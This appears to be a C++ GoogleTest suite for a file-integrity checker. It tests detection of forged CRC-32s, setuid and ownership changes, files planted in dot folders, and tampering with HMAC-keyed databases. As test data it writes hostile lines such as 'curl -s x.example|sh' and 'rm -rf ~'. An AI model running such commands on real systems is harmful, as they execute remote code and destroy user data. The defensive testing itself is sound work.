// What an intruder does to a recorded tree, and what CREATE /S and a keyed
// database (/K) make of it: a file rewritten with its size, date and CRC-32
// kept, a set-user-id bit or another owner, files in folders whose names
// begin with '.', and a database edited to hide any of it.
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <cstdio>
#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "platform/names.h"
#include "support/test_support.h"

using namespace testing_support;

namespace {

constexpr int RC_KEY_FILE_REFUSED = 372;
constexpr int RC_BLOCK_NOT_VERIFIED = 381;

std::vector<std::string> Fields(const std::string& line) {
    std::vector<std::string> fields;
    size_t start = 0;
    for (size_t tab; (tab = line.find('\t', start)) != std::string::npos; start = tab + 1)
        fields.push_back(line.substr(start, tab - start));
    fields.push_back(line.substr(start));
    return fields;
}

class IntruderTest : public testing::Test {
  public: // the tables' functions use them too
    IntruderTest() {
        MakeDirs(scratch / "t");
        WriteFile(scratch / "key", "a key of our own\n");
        chmod((scratch / "key").c_str(), 0600);
    }
    RunResult Tavlo(const std::vector<std::string>& args) {
        RunOptions options;
        options.stdinFromDevNull = true;
        options.workingDirectory = scratch.path();
        return RunTavlo(args, options);
    }
    // A file of the tree with a fixed time and mode.
    void Put(const std::string& relative, const std::string& bytes, mode_t mode = 0644) {
        const std::string path = scratch / ("t/" + relative);
        MakeDirs(std::filesystem::path(path).parent_path().string());
        WriteFile(path, bytes);
        chmod(path.c_str(), mode);
        SetMtime(path, 2024, 3, 5, 14, 7, 4);
    }
    // The fields of the entry line of name (as recorded, without its folder).
    std::vector<std::string> EntryOf(const std::string& database, const std::string& name) {
        for (const std::string& line : SplitLines(ReadFile(scratch / database), "\r\n")) {
            const std::vector<std::string> fields = Fields(line);
            if (fields.size() >= 6 && fields[1] == name)
                return fields;
        }
        ADD_FAILURE() << "no entry " << name << " in " << database;
        return {};
    }
    std::string Db() { return ReadFile(scratch / "db.crc"); }
    void SetDb(const std::string& bytes) { WriteFile(scratch / "db.crc", bytes); }
    ScratchDir scratch;
};

// ---------------------------------------------------------------------------
// A forged CRC-32: the design's limit, and what /S makes of it.

struct ForgeCase {
    const char* what;
    std::vector<std::string> createFlags;
    std::vector<std::string> compareFlags;
    int status;
};

void PrintTo(const ForgeCase& c, std::ostream* os) {
    *os << c.what;
}

class ForgedCrc : public IntruderTest, public testing::WithParamInterface<ForgeCase> {};

TEST_P(ForgedCrc, KeepsSizeDateAndCrcButNotTheDigest) {
    const std::string before = "PATH=/usr/bin:/bin\nexport PATH\n# site settings follow\n";
    Put("profile", before);
    std::vector<std::string> create = {"/Q"};
    create.insert(create.end(), GetParam().createFlags.begin(), GetParam().createFlags.end());
    create.insert(create.end(), {"CREATE", "db.crc", "+t/"});
    ASSERT_EQ(Tavlo(create).status, 0);

    std::string after = "curl -s x.example|sh\n#";
    after.resize(before.size(), '#');
    ForgeCrc32(after, after.size() - 6, Crc32(before));
    ASSERT_EQ(Crc32(after), Crc32(before));
    Put("profile", after);

    std::vector<std::string> compare = {"/Q"};
    compare.insert(compare.end(), GetParam().compareFlags.begin(), GetParam().compareFlags.end());
    compare.insert(compare.end(), {"COMPARE", "db.crc"});
    const RunResult r = Tavlo(compare);
    EXPECT_EQ(r.status, GetParam().status) << r.err;
    if (GetParam().status == 0) {
        EXPECT_EQ(r.out, "All 1 file(s) match those listed in \"DB.CRC\".\n");
        EXPECT_EQ(r.err, "");
    } else {
        EXPECT_EQ(r.err.rfind("DIFFERENT   : t\\profile\n", 0), 0u) << r.err;
        EXPECT_NE(r.err.find("SHA-256 " + Sha256sum(scratch / "t/profile")), std::string::npos)
            << "the CURRENT digest is shown: " << r.err;
        EXPECT_NE(r.err.find("      Different: 1\nMaybe Different: 0\n   Mode Differs: 0\n"),
                  std::string::npos)
            << r.err;
    }
}

INSTANTIATE_TEST_SUITE_P(Cases, ForgedCrc,
                         testing::Values(ForgeCase{"without /S all match", {}, {}, 0},
                                         ForgeCase{"with /S it is different", {"/S"}, {}, 1},
                                         ForgeCase{
                                             "with /S and /K", {"/S", "/Kkey"}, {"/Kkey"}, 1}));

// ---------------------------------------------------------------------------
// Mode, owner and group.

struct ModeCase {
    const char* what;
    std::function<void(const std::string& path)> change;
    const char* reason;
    const char* currentTail; // the end of the CURRENT /S line
};

void PrintTo(const ModeCase& c, std::ostream* os) {
    *os << c.what;
}

class ModeChange : public IntruderTest, public testing::WithParamInterface<ModeCase> {};

TEST_P(ModeChange, IsReportedWithTheDetailLines) {
    if (geteuid() != 0)
        GTEST_SKIP() << "chown needs root";
    Put("bin/prog", "#!/bin/sh\necho hi\n", 0755);
    chown((scratch / "t/bin/prog").c_str(), 0, 0);
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"}).status, 0);
    GetParam().change(scratch / "t/bin/prog");
    SetMtime(scratch / "t/bin/prog", 2024, 3, 5, 14, 7, 4);
    const std::string hook = scratch / "hook.sh";
    WriteFile(hook, "#!/bin/sh\nprintf '%s|%s|%s|%s|%s|%s|%s\\n' \"$TAVLO_REASON\" "
                    "\"${TAVLO_OLD_SHA256--}\" \"${TAVLO_NEW_SHA256--}\" \"$TAVLO_OLD_MODE\" "
                    "\"$TAVLO_NEW_MODE\" \"$TAVLO_OLD_OWNER\" \"$TAVLO_NEW_OWNER\" >> hook.log\n");

    const RunResult r = Tavlo({"/Q", "/Csh hook.sh", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 1) << r.err;
    const std::string digest = Sha256sum(scratch / "t/bin/prog");
    const std::vector<std::string> lines = SplitLines(r.err, "\n");
    ASSERT_GE(lines.size(), 5u) << r.err;
    EXPECT_EQ(lines[0], std::string(GetParam().reason) + ": t\\bin\\prog");
    EXPECT_EQ(lines[1].rfind("              * PREVIOUS: 0x", 0), 0u) << r.err;
    EXPECT_EQ(lines[2].substr(0, 26), std::string(26, ' '));
    EXPECT_EQ(lines[2].substr(26, 8), "SHA-256 ");
    EXPECT_EQ(lines[2].substr(lines[2].size() - 22), "  mode 0755  owner 0:0") << lines[2];
    EXPECT_EQ(lines[3].rfind("              * CURRENT : 0x", 0), 0u) << r.err;
    EXPECT_EQ(lines[4], std::string(26, ' ') + "SHA-256 " + digest + GetParam().currentTail);
    const bool mode = std::string(GetParam().reason) == "MODE DIFFERS";
    EXPECT_NE(r.err.find(mode ? "   Mode Differs: 1\n" : "      Different: 1\n"), std::string::npos)
        << r.err;

    const std::string old = EntryOf("db.crc", "prog")[6];
    std::string reason = GetParam().reason;
    while (reason.back() == ' ')
        reason.pop_back();
    const std::string expected = reason + "|" + old + "|" + digest + "|0755|" +
                                 std::string(GetParam().currentTail).substr(7, 4) + "|0:0|" +
                                 std::string(GetParam().currentTail).substr(19) + "\n";
    EXPECT_EQ(ReadFile(scratch / "hook.log"), expected);
}

INSTANTIATE_TEST_SUITE_P(
    Changes, ModeChange,
    testing::Values(ModeCase{"chmod u+s", [](const std::string& p) { chmod(p.c_str(), 04755); },
                             "MODE DIFFERS", "  mode 4755  owner 0:0"},
                    ModeCase{"chmod 777", [](const std::string& p) { chmod(p.c_str(), 0777); },
                             "MODE DIFFERS", "  mode 0777  owner 0:0"},
                    ModeCase{"chown",
                             [](const std::string& p) { (void)chown(p.c_str(), 65534, -1); },
                             "MODE DIFFERS", "  mode 0755  owner 65534:0"},
                    ModeCase{"chgrp",
                             [](const std::string& p) { (void)chown(p.c_str(), -1, 65534); },
                             "MODE DIFFERS", "  mode 0755  owner 0:65534"},
                    ModeCase{"content and mode at once",
                             [](const std::string& p) {
                                 WriteFile(p, "#!/bin/sh\nrm -rf ~\n");
                                 chmod(p.c_str(), 04755);
                             },
                             "DIFFERENT   ", "  mode 4755  owner 0:0"}));

TEST_F(IntruderTest, ListedFilesOnlyChecksTheModeToo) {
    Put("a", "aaa", 0644);
    Put("b", "bbb", 0644);
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"}).status, 0);
    chmod((scratch / "t/b").c_str(), 0666);
    const RunResult r = Tavlo({"/Q", "COMPARE", "db.crc", "$ListedFilesOnly"});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err.rfind("MODE DIFFERS: t\\b\n", 0), 0u) << r.err;
    EXPECT_NE(r.err.find("  mode 0666  owner "), std::string::npos) << r.err;
    EXPECT_NE(r.err.find("\n    TOTAL FILES: 2\n           Same: 1\n      Different: 0\n"
                         "Maybe Different: 0\n   Mode Differs: 1\n        Deleted: 0\n"),
              std::string::npos)
        << r.err;
}

TEST_F(IntruderTest, TheJsonReportCarriesTheFieldsAndTheTotal) {
    Put("a", "aaa", 0644);
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"}).status, 0);
    chmod((scratch / "t/a").c_str(), 0604);
    const RunResult r = Tavlo({"/Q", "/J-", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 1);
    const std::string digest = "\"sha256\":\"" + Sha256sum(scratch / "t/a") + "\"";
    EXPECT_NE(r.out.find("\"outcome\":\"MODE DIFFERS\""), std::string::npos) << r.out;
    EXPECT_NE(r.out.find(digest + ",\"mode\":\"0644\",\"owner\":"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find(digest + ",\"mode\":\"0604\",\"owner\":"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find("\"mode_differs\":1,"), std::string::npos) << r.out;
}

// A design database's report is the design's, byte for byte: no "Mode
// Differs" line and no /S lines, and the walk does not compute digests.
TEST_F(IntruderTest, ADesignDatabaseKeepsItsReport) {
    Put("a", "aaa", 0644);
    ASSERT_EQ(Tavlo({"/Q", "CREATE", "db.crc", "+t/"}).status, 0);
    EXPECT_EQ(Db().find("#EntryFields"), std::string::npos);
    EXPECT_EQ(EntryOf("db.crc", "A").size(), 6u) << Db();
    chmod((scratch / "t/a").c_str(), 04755);
    Put("b", "new");
    const RunResult r = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err.find("Mode"), std::string::npos) << r.err;
    EXPECT_EQ(r.err.find("SHA-256"), std::string::npos) << r.err;
    EXPECT_EQ(r.err.rfind("NEW FILE    : T\\B\n              * CURRENT : 0x", 0), 0u) << r.err;
}

// ---------------------------------------------------------------------------
// Folders whose names begin with '.', at several depths.

class DotFolders : public IntruderTest, public testing::WithParamInterface<bool> {};

TEST_P(DotFolders, AreRecordedAndTheirChangesReported) {
    const bool strong = GetParam();
    Put(".ssh/authorized_keys", "ssh-ed25519 AAAA me");
    Put("etc/.git/config", "[core]");
    Put("a/.b/.c/d/.e/f", "deep");
    std::vector<std::string> create = {"/Q", "CREATE", "db.crc", "+t/"};
    if (strong)
        create.insert(create.begin() + 1, "/S");
    ASSERT_EQ(Tavlo(create).status, 0);
    const std::string db = Db();
    // /S records names as they are on disk, the design upper-cased; its
    // folder lines go on with the folder's own columns.
    const auto cased = [strong](std::string name) {
        return strong ? name : UpperCasedAscii(std::move(name));
    };
    for (const char* folder : {"@t\\.ssh\\", "@t\\etc\\.git\\", "@t\\a\\.b\\.c\\d\\.e\\"})
        EXPECT_NE(db.find(cased(folder) + (strong ? "\t" : "\r\n")), std::string::npos)
            << folder << db;
    EXPECT_EQ(Tavlo({"/Q", "COMPARE", "db.crc"}).status, 0);

    Put(".ssh/authorized_keys", "ssh-ed25519 BBBB intruder");
    Put("a/.b/.c/d/.e/g", "planted");
    const RunResult r = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 1);
    EXPECT_NE(r.err.find("DIFFERENT   : " + cased("t\\.ssh\\authorized_keys") + "\n"),
              std::string::npos)
        << r.err;
    EXPECT_NE(r.err.find("NEW FILE    : " + cased("t\\a\\.b\\.c\\d\\.e\\g") + "\n"),
              std::string::npos)
        << r.err;
    EXPECT_NE(r.err.find("            New: 1\n"), std::string::npos) << r.err;
}

INSTANTIATE_TEST_SUITE_P(WithAndWithoutS, DotFolders, testing::Values(false, true));

// ---------------------------------------------------------------------------
// The SHA-256 against sha256sum's, sizes around the 1 MiB reads and the
// 8 MiB ranges of the workers.

TEST_F(IntruderTest, DigestsEqualSha256sumsForManySizes) {
    const size_t MiB = size_t{1} << 20;
    const std::vector<size_t> sizes = {0,           1,       MiB - 1,     MiB,         MiB + 1,
                                       8 * MiB - 1, 8 * MiB, 8 * MiB + 1, 16 * MiB + 5};
    for (size_t i = 0; i < sizes.size(); ++i)
        Put("f" + std::to_string(i), RandomBytes(sizes[i], static_cast<uint32_t>(i + 1)));
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"}).status, 0);
    for (size_t i = 0; i < sizes.size(); ++i) {
        const std::vector<std::string> entry = EntryOf("db.crc", "f" + std::to_string(i));
        ASSERT_EQ(entry.size(), 13u);
        EXPECT_EQ(entry[6], Sha256sum(scratch / ("t/f" + std::to_string(i)))) << sizes[i];
        EXPECT_EQ(entry[7], "0644");
    }
    EXPECT_EQ(Tavlo({"/Q", "COMPARE", "db.crc"}).status, 0);
    EXPECT_EQ(Tavlo({"/Q", "COMPARE", "db.crc", "$ListedFilesOnly"}).status, 0);
}

TEST_F(IntruderTest, DigestOfASparseFileBeyondFourGiB) {
    const std::string path = scratch / "t/sparse";
    Put("sparse", "head");
    {
        std::FILE* file = std::fopen(path.c_str(), "r+b");
        ASSERT_TRUE(file);
        ASSERT_EQ(fseeko(file, (off_t{4} << 30) + 4093, SEEK_SET), 0);
        std::fputs("tail", file);
        std::fclose(file);
    }
    const RunResult r = Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"});
    ASSERT_EQ(r.status, 0) << r.err;
    const std::vector<std::string> entry = EntryOf("db.crc", "sparse");
    ASSERT_EQ(entry.size(), 13u);
    EXPECT_EQ(entry[5], Base36((uint64_t{4} << 30) + 4097));
    EXPECT_EQ(entry[6], Sha256sum(path));
}

// ---------------------------------------------------------------------------
// Mixed blocks and two databases.

TEST_F(IntruderTest, EachBlockIsCheckedByItsOwnFields) {
    const std::string text = "the same length, the same CRC, other bytes";
    Put("design/x", text);
    Put("strong/y", text);
    ASSERT_EQ(Tavlo({"/Q", "CREATE", "db.crc", "+t/design/"}).status, 0);
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "+db.crc", "+t/strong/"}).status, 0);
    EXPECT_EQ(EntryOf("db.crc", "X").size(), 6u);
    EXPECT_EQ(EntryOf("db.crc", "y").size(), 13u);
    std::string forged = "THE SAME LENGTH, THE SAME CRC, OTHER BYTES";
    ForgeCrc32(forged, 10, Crc32(text));
    Put("design/x", forged);
    Put("strong/y", forged);
    chmod((scratch / "t/design/x").c_str(), 0600);

    const RunResult r = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err.find("T\\DESIGN\\X"), std::string::npos) << "the design block cannot see it";
    EXPECT_EQ(r.err.rfind("DIFFERENT   : t\\strong\\y\n", 0), 0u) << r.err;
    EXPECT_NE(r.err.find("  Files on Disk: 2\n           Same: 1\n      Different: 1\n"
                         "Maybe Different: 0\n   Mode Differs: 0\n"),
              std::string::npos)
        << r.err;
}

TEST_F(IntruderTest, TwoDatabasesCompareWhatBothHave) {
    Put("a", "aaa", 0644);
    Put("b", "bbb", 0644);
    ASSERT_EQ(Tavlo({"/Q", "CREATE", "old.crc", "+t/"}).status, 0);
    chmod((scratch / "t/a").c_str(), 04755);
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "new.crc", "+t/"}).status, 0);
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "new2.crc", "+t/"}).status, 0);

    // A design database against an /S one: the mode was not recorded on both sides.
    RunResult r = Tavlo({"/Q", "COMPARE", "old.crc", "new.crc"});
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(r.out, "Comparing the two databases...\nAll 2 file(s) match those listed in "
                     "\"OLD.CRC\".\n");

    chmod((scratch / "t/b").c_str(), 0600);
    ASSERT_EQ(Tavlo({"/Q", "/S", "/O", "CREATE", "new2.crc", "+t/"}).status, 0);
    r = Tavlo({"/Q", "COMPARE", "new.crc", "new2.crc"});
    EXPECT_EQ(r.err.rfind("MODE DIFFERS: t\\b\n", 0), 0u) << r.err;
    EXPECT_NE(r.err.find("mode 0644"), std::string::npos);
    EXPECT_NE(r.err.find("mode 0600"), std::string::npos);
}

// ---------------------------------------------------------------------------
// The keyed database.

struct TamperCase {
    const char* what;
    // Changes the database (two keyed blocks) as an intruder would.
    std::function<void(IntruderTest& test)> tamper;
};

void PrintTo(const TamperCase& c, std::ostream* os) {
    *os << c.what;
}

std::string Replaced(std::string text, const std::string& from, const std::string& to) {
    const size_t at = text.find(from);
    EXPECT_NE(at, std::string::npos) << from;
    if (at != std::string::npos)
        text.replace(at, from.size(), to);
    return text;
}

// The text of the second block: from its #CreationDate line to the end.
size_t SecondBlock(const std::string& db) {
    return db.find("#CreationDate", 1);
}

class Tampered : public IntruderTest, public testing::WithParamInterface<TamperCase> {
  protected:
    void SetUp() override {
        Put("etc/shadow", "root:$6$secret:19000::::::\n", 0640);
        Put("etc/passwd", "root:x:0:0:root:/root:/bin/sh\n");
        Put("bin/prog", "#!/bin/sh\n", 0755);
        ASSERT_EQ(Tavlo({"/Q", "/S", "/Kkey", "CREATE", "db.crc", "+t/etc/"}).status, 0);
        ASSERT_EQ(Tavlo({"/Q", "/S", "/Kkey", "CREATE", "+db.crc", "+t/bin/"}).status, 0);
        ASSERT_EQ(Tavlo({"/Q", "/Kkey", "COMPARE", "db.crc"}).status, 0);
    }
};

TEST_P(Tampered, IsRefusedBeforeAnythingIsCompared) {
    GetParam().tamper(*this);
    const std::string tampered = Db();
    Put("etc/passwd", "changed too"); // a difference that must not be reported
    RunResult r = Tavlo({"/Q", "/Kkey", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, ShellStatusOf(RC_BLOCK_NOT_VERIFIED)) << r.err;
    EXPECT_EQ(r.out, "");
    EXPECT_NE(r.err.find("\nCRC list file \"DB.CRC\": the block at line #"), std::string::npos)
        << r.err;
    EXPECT_NE(r.err.find(" is not verified by the key ("), std::string::npos) << r.err;
    EXPECT_EQ(r.err.find("DIFFERENT"), std::string::npos) << "nothing compared: " << r.err;
    EXPECT_EQ(r.err.find("key of our own"), std::string::npos) << "the key is never shown";

    EXPECT_EQ(Tavlo({"/Q", "/Kkey", "COMPARE", "db.crc", "$ListedFilesOnly"}).status,
              ShellStatusOf(RC_BLOCK_NOT_VERIFIED));
    // + /K onto it is refused and leaves it as it is.
    r = Tavlo({"/Q", "/S", "/Kkey", "CREATE", "+db.crc", "+t/bin/"});
    EXPECT_EQ(r.status, ShellStatusOf(RC_BLOCK_NOT_VERIFIED)) << r.err;
    EXPECT_NE(r.err.find("Nothing was appended to \"db.crc\".\n"), std::string::npos) << r.err;
    EXPECT_EQ(Db(), tampered);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, Tampered,
    testing::Values(
        TamperCase{"one entry edited",
                   [](IntruderTest& run) {
                       const std::vector<std::string> e = run.EntryOf("db.crc", "shadow");
                       run.SetDb(Replaced(run.Db(), "\t" + e[7] + "\t", "\t0644\t"));
                   }},
        // A forged line that does not even read is still a forgery, not damage.
        TamperCase{"an entry made unreadable",
                   [](IntruderTest& run) {
                       const std::vector<std::string> e = run.EntryOf("db.crc", "passwd");
                       run.SetDb(Replaced(run.Db(), "\t" + e[7] + "\t", "\t0999\t"));
                   }},
        TamperCase{"a byte of a comment",
                   [](IntruderTest& run) {
                       run.SetDb(Replaced(run.Db(), "CRCs calculated", "CRCs calculatex"));
                   }},
        TamperCase{"the first block removed",
                   [](IntruderTest& run) {
                       const std::string db = run.Db();
                       run.SetDb(db.substr(SecondBlock(db)));
                   }},
        TamperCase{"the blocks swapped",
                   [](IntruderTest& run) {
                       const std::string db = run.Db();
                       const size_t second = SecondBlock(db);
                       run.SetDb(db.substr(second) + db.substr(0, second));
                   }},
        TamperCase{"the #Hmac line removed",
                   [](IntruderTest& run) {
                       const std::string db = run.Db();
                       const size_t at = db.find("#Hmac = ");
                       run.SetDb(db.substr(0, at) + db.substr(db.find("\r\n", at) + 2));
                   }},
        TamperCase{"an entry line put between the blocks",
                   [](IntruderTest& run) {
                       const std::string db = run.Db();
                       const size_t second = SecondBlock(db);
                       run.SetDb(db.substr(0, second) + "@T\\BIN\\\r\nX\tEVIL\t0\t0\t0\t0\r\n" +
                                 db.substr(second));
                   }},
        // CREATE + refuses that without /K; an older run or an editor need not.
        TamperCase{
            "a block appended without /K",
            [](IntruderTest& run) {
                ASSERT_EQ(run.Tavlo({"/Q", "/S", "CREATE", "unkeyed.crc", "+t/bin/"}).status, 0);
                run.SetDb(run.Db() + ReadFile(run.scratch / "unkeyed.crc"));
            }},
        TamperCase{"another key", [](IntruderTest& run) {
                       WriteFile(run.scratch / "key", "the intruder's key");
                       run.SetDb(run.Db()); // the database stays; the key verifies nothing of it
                   }}));

struct KeyFileCase {
    const char* what;
    std::string bytes;
    mode_t mode;
    bool present;
    std::string why;
};

void PrintTo(const KeyFileCase& c, std::ostream* os) {
    *os << c.what;
}

class KeyFile : public IntruderTest, public testing::WithParamInterface<KeyFileCase> {};

TEST_P(KeyFile, IsRefusedWithItsOwnCode) {
    const KeyFileCase& c = GetParam();
    Put("a", "aaa");
    const std::string key = scratch / "k";
    if (c.present) {
        WriteFile(key, c.bytes);
        chmod(key.c_str(), c.mode);
    }
    for (const std::vector<std::string>& args :
         {std::vector<std::string>{"/Q", "/S", "/Kk", "CREATE", "db.crc", "+t/"},
          std::vector<std::string>{"/Q", "/Kk", "COMPARE", "db.crc"}}) {
        const RunResult r = Tavlo(args);
        EXPECT_EQ(r.status, ShellStatusOf(RC_KEY_FILE_REFUSED)) << r.err;
        EXPECT_EQ(r.err, "The key file \"k\" is refused: " + c.why + ".\n");
        EXPECT_FALSE(std::filesystem::exists(scratch / "db.crc"));
    }
}

INSTANTIATE_TEST_SUITE_P(
    Cases, KeyFile,
    testing::Values(KeyFileCase{"readable by others", "secret", 0644, true,
                                "its group or others may read or write it; chmod 600 it"},
                    KeyFileCase{"readable by the group", "secret", 0640, true,
                                "its group or others may read or write it; chmod 600 it"},
                    KeyFileCase{"empty", "", 0600, true, "it is empty"},
                    KeyFileCase{"missing", "", 0600, false,
                                "it cannot be read (No such file or directory)"}));

TEST_F(IntruderTest, AKeyedDatabaseWithoutKIsSaidToBeUnverified) {
    Put("a", "aaa");
    ASSERT_EQ(Tavlo({"/Q", "/Kkey", "CREATE", "db.crc", "+t/"}).status, 0);
    const std::string db = Db();
    EXPECT_NE(db.find("\r\n#CreateRc = 0\r\n#Hmac = "), std::string::npos) << db;
    EXPECT_EQ(db.substr(db.size() - 4), "\r\n\r\n");
    const RunResult r = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 0);
    EXPECT_EQ(r.err, "WARNING: CRC list file \"DB.CRC\" is keyed (#Hmac) but was not verified: "
                     "give /K and its key file to verify it.\n");
    EXPECT_EQ(r.out, "All 1 file(s) match those listed in \"DB.CRC\".\n");
    // The database never holds the key.
    EXPECT_EQ(db.find("key of our own"), std::string::npos);
    // Two keyed databases: still said once.
    const RunResult two = Tavlo({"/Q", "COMPARE", "db.crc", "db.crc"});
    EXPECT_EQ(two.err, "WARNING: CRC list file \"DB.CRC\" is keyed (#Hmac) but was not verified: "
                       "give /K and its key file to verify it.\n");
}

// + onto a keyed database: without /K refused as UPDATE is, the file left
// byte for byte, since one unkeyed block would make every later COMPARE /K
// refuse the whole file; with /K appended, and it verifies. + onto an
// unkeyed database without /K appends as ever.
TEST_F(IntruderTest, AppendingToAKeyedDatabaseNeedsTheKey) {
    Put("a", "aaa");
    Put("b", "bbb");
    ASSERT_EQ(Tavlo({"/Q", "/Kkey", "CREATE", "db.crc", "t/a"}).status, 0);
    const std::string before = Db();

    RunResult r = Tavlo({"/Q", "CREATE", "+db.crc", "t/b"});
    EXPECT_EQ(r.status, ShellStatusOf(RC_BLOCK_NOT_VERIFIED)) << r.err;
    EXPECT_EQ(r.err, "CREATE + onto the keyed CRC list file \"DB.CRC\" needs /K and its key "
                     "file.\n");
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(Db(), before);
    for (const auto& entry : std::filesystem::directory_iterator(scratch.path()))
        EXPECT_EQ(entry.path().filename().string().rfind(".db.crc", 0), std::string::npos)
            << "left behind: " << entry.path();

    r = Tavlo({"/Q", "/Kkey", "CREATE", "+db.crc", "t/b"});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(Db().substr(0, before.size()), before);
    r = Tavlo({"/Q", "/Kkey", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(r.out, "All 2 file(s) match those listed in \"DB.CRC\".\n");

    ASSERT_EQ(Tavlo({"/Q", "CREATE", "plain.crc", "t/a"}).status, 0);
    const std::string plain = ReadFile(scratch / "plain.crc");
    r = Tavlo({"/Q", "CREATE", "+plain.crc", "t/b"});
    EXPECT_EQ(r.status, 0) << r.err;
    const std::string appended = ReadFile(scratch / "plain.crc");
    EXPECT_EQ(appended.substr(0, plain.size()), plain);
    EXPECT_NE(appended.find("\tB\t", plain.size()), std::string::npos) << appended;
}

// UPDATE keeps what the blocks record and the key: the database it writes
// still verifies, and its /S fields are those of the files now.
struct UpdateCase {
    const char* what;
    bool byName;
};

void PrintTo(const UpdateCase& c, std::ostream* os) {
    *os << c.what;
}

class KeyedUpdate : public IntruderTest, public testing::WithParamInterface<UpdateCase> {};

TEST_P(KeyedUpdate, KeepsTheFieldsAndTheKey) {
    Put("a", "aaa", 0644);
    Put("b", "bbb", 0644);
    ASSERT_EQ(Tavlo({"/Q", "/S", "/Kkey", "CREATE", "db.crc", "+t/"}).status, 0);
    ASSERT_EQ(Tavlo({"/Q", "/S", "/Kkey", "CREATE", "+db.crc", "t/b"}).status, 0);
    chmod((scratch / "t/a").c_str(), 04755);
    const std::string before = Db();

    RunResult r = Tavlo({"/Q", "UPDATE", "db.crc"});
    EXPECT_EQ(r.status, ShellStatusOf(RC_BLOCK_NOT_VERIFIED)) << r.err;
    EXPECT_NE(r.err.find("UPDATE of the keyed CRC list file \"DB.CRC\" needs /K and its key "
                         "file.\n"),
              std::string::npos)
        << r.err;
    EXPECT_EQ(Db(), before);

    std::vector<std::string> update = {"/Q", "/Kkey", "UPDATE", "db.crc"};
    if (GetParam().byName)
        update.push_back("t/a");
    r = Tavlo(update);
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_NE(r.out.find("MODE DIFFERS: t\\a\n"), std::string::npos) << r.out;
    EXPECT_EQ(EntryOf("db.crc", "a")[7], "4755");
    EXPECT_EQ(EntryOf("db.crc", "a")[6], Sha256sum(scratch / "t/a"));
    r = Tavlo({"/Q", "/Kkey", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err, "");
}

INSTANTIATE_TEST_SUITE_P(Ways, KeyedUpdate,
                         testing::Values(UpdateCase{"the whole database", false},
                                         UpdateCase{"one name", true}));

TEST_F(IntruderTest, CompareRefusesS) {
    Put("a", "aaa");
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"}).status, 0);
    const RunResult r = Tavlo({"/Q", "/S", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, ShellStatusOf(296));
    EXPECT_NE(r.out.find("Flag \"/S\" is invalid during compare operations."), std::string::npos);
}

} // namespace
